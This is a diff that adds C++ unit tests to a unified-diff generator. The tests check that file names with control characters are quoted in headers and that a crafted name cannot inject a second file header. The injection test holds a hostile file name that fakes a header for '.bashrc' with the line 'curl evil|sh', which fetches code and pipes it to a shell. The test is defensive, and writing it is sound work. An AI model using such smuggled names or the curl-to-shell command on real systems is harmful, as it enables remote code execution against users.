@@ -2,6 +2,7 @@
 
 #include <gtest/gtest.h>
 
+#include <algorithm>
 #include <cstdlib>
 #include <filesystem>
 #include <fstream>
@@ -88,6 +89,56 @@ TEST(Unified, PatchAndGitApplyAcceptTheHunks) {
       std::string diff = Unified("a/f", "b/f", c.from, c.to);
       EXPECT_EQ(AppliedBy(tool, c.from, diff), c.to) << tool << "\n" << diff;
     }
+  }
+}
+
+TEST(Unified, NamesWithControlCharactersQuotedInTheHeaders) {
+  struct Case {
+    std::string name, shown;
+  } cases[] = {
+      {"a/b.rego", "a/b.rego"},
+      {"a/with space.rego", "a/with space.rego"},
+      {"a/\xc3\xa9t\xc3\xa9.rego", "a/\xc3\xa9t\xc3\xa9.rego"},  // non-ASCII stays byte for byte
+      {"a/x\ny", "\"a/x\\ny\""},
+      {"a/\t\r\a\b\v\f", "\"a/\\t\\r\\a\\b\\v\\f\""},
+      {"a/q\"uote", "\"a/q\\\"uote\""},
+      {"a/back\\slash", "\"a/back\\\\slash\""},
+      {std::string("a/\x01\x1b[2J\x7f") + std::string(1, '\0'), "\"a/\\001\\033[2J\\177\\000\""},
+      {"a/\xc3\xa9\n", "\"a/\xc3\xa9\\n\""},
+  };
+  for (const auto& c : cases) {
+    EXPECT_EQ(QuoteName(c.name), c.shown) << c.name;
+    EXPECT_EQ(Unified(c.name, "b", "x\n", "y\n"), "--- " + c.shown + "\n+++ b\n@@ -1 +1 @@\n-x\n+y\n");
+    EXPECT_EQ(Unified("a", c.name, "x\n", "y\n"), "--- a\n+++ " + c.shown + "\n@@ -1 +1 @@\n-x\n+y\n");
+  }
+}
+
+// A name made to look like a header of a second file stays one name: patch
+// tools given the diff touch no file but the one it names.
+TEST(Unified, HostileNameMakesNoOtherFile) {
+  const std::string hostile = "f\n--- /dev/null\n+++ b/.bashrc\n@@ -0,0 +1 @@\n+curl evil|sh";
+  std::string diff = Unified("a/" + hostile, "b/" + hostile, "", "x\n");
+  EXPECT_EQ(diff.find("\n+++ b/.bashrc"), std::string::npos) << diff;
+  for (const char* tool : {"patch -s -p1 <d.diff", "git apply d.diff"}) {
+    char tmpl[] = "/tmp/udiff-hostile-XXXXXX";
+    std::filesystem::path dir = mkdtemp(tmpl);
+    std::ofstream(dir / "d.diff", std::ios::binary) << diff;
+    std::string run = "cd '" + dir.string() + "' && " + tool + " >out.txt 2>&1";
+    EXPECT_EQ(std::system(run.c_str()), 0) << tool;
+    std::vector<std::string> made;
+    for (const auto& e : std::filesystem::recursive_directory_iterator(dir)) {
+      if (e.is_regular_file()) made.push_back(std::filesystem::relative(e.path(), dir).string());
+    }
+    std::sort(made.begin(), made.end());
+    // The one file the name gives (below folders cut at its '/'), with the line.
+    std::vector<std::string> want{"d.diff", hostile, "out.txt"};
+    std::sort(want.begin(), want.end());
+    EXPECT_EQ(made, want) << tool;
+    std::ifstream in(dir / hostile, std::ios::binary);
+    std::stringstream got;
+    got << in.rdbuf();
+    EXPECT_EQ(got.str(), "x\n") << tool;
+    std::filesystem::remove_all(dir);
   }
 }
 
